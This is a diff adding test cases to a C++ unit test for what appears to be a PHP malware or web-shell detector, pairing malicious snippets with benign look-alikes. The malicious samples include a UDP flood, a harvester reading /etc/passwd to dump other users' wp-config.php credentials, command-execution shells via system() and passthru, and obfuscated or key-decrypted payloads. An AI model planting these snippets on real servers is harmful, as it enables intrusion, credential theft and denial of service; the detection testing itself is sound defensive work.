@@ -270,6 +270,46 @@ TEST_F(RuleSetTest, BehaviourDecidesNotLookalikeCode) {
        1},
       {"mail client socket", "<?php $fp = fsockopen('mail.example.com', 25); fwrite($fp, \"HELO x\\r\\n\"); echo fgets($fp);",
        -1},
+      {"UDP flood at a request target",
+       R"(<?php ignore_user_abort(true); $host = $_GET['ip']; $out = str_repeat('X', 65000);
+while (time() < $end) { $fp = fsockopen("udp://$host", rand(1, 65000)); fwrite($fp, $out); fclose($fp); })",
+       1},
+      {"log lines sent over UDP", R"(<?php $fp = fsockopen("udp://" . $host, 514); fwrite($fp, $line); fclose($fp);)", -1},
+      {"other users' site settings collected",
+       R"(<?php $passwd = fopen('/etc/passwd', 'r'); while ($l = fgets($passwd)) { $u = strtok($l, ':');
+$dir = "/home/$u/public_html/"; foreach (array('wp-config.php', 'configuration.php') as $f) echo file_get_contents($dir . $f); })",
+       1},
+      {"form field run through register_globals",
+       R"(<form method="POST"><textarea name="cmd"></textarea></form><?php $cmd = stripslashes($cmd); system($cmd); ?>)", 1},
+      {"function picked at run time runs a command line", R"(<?php if ($fe == "") $fe = "passthru"; $fe("$cmd 2>&1"); ?>)",
+       1},
+      {"payload decrypted with a request key",
+       R"(<?php $d = '...'; $k = isset($_POST['k']) ? $_POST['k'] : $_COOKIE['k']; for ($i = 0; $i < 9; $i++) {
+$d[$i] = chr((ord($d[$i]) - ord($k[$i])) % 256); } if ($d = gzinflate($d)) { $f = create_function('', $d); $f(); })",
+       1},
+      {"function names kept as hex",
+       R"(<?php $fc = array("7068705f756e616d65", "676574637764", "6368646972", "73797374656d");
+function nhx($s) { $r = ''; for ($i = 0; $i < strlen($s); $i += 2) $r .= chr(hexdec($s[$i] . $s[$i + 1])); return $r; }
+$fc[2](nhx($_GET['p']));)",
+       1},
+      {"array read back from var_export",
+       R"(<?php $ua = $_SERVER["HTTP_USER_AGENT"]; $c = var_export($rows, true); $c = iconv('GBK', 'UTF-8', $c);
+eval("\$c = $c;"); return $c;)",
+       -1},
+      {"upload checked against a list and renamed",
+       R"(<?php $name = $_FILES["addr"]["name"]; $ext = pathinfo($name, PATHINFO_EXTENSION); if ($ext == 'mp3') {
+move_uploaded_file($_FILES["addr"]["tmp_name"], 'upload/' . date('YmdHis') . '.mp3'); } ?>
+<form method="post" enctype="multipart/form-data"><input type="file" name="addr"></form>)",
+       -1},
+      {"style sheet editor saving to its fixed file",
+       R"(<?php $css = TEMPLATES . $dir . '/style.css'; $bak = CACHE . $dir . '-' . date('Ymd') . '.css';
+if ($act == 'update') { file_put_contents($css, $_POST['desp']); if (!is_file($bak)) fopen($bak, "w"); }
+?><form method="post"><textarea name="desp"></textarea></form>)",
+       -1},
+      {"file manager confined to the site root",
+       R"(<?php $root = realpath(SITE_ROOT); $path = realpath($_GET['path']); if (strpos($path, $root) !== 0) exit;
+foreach (scandir($path) as $f) echo $f;)",
+       -1},
   };
   for (const Case& c : cases) {
     SCOPED_TRACE(c.what);
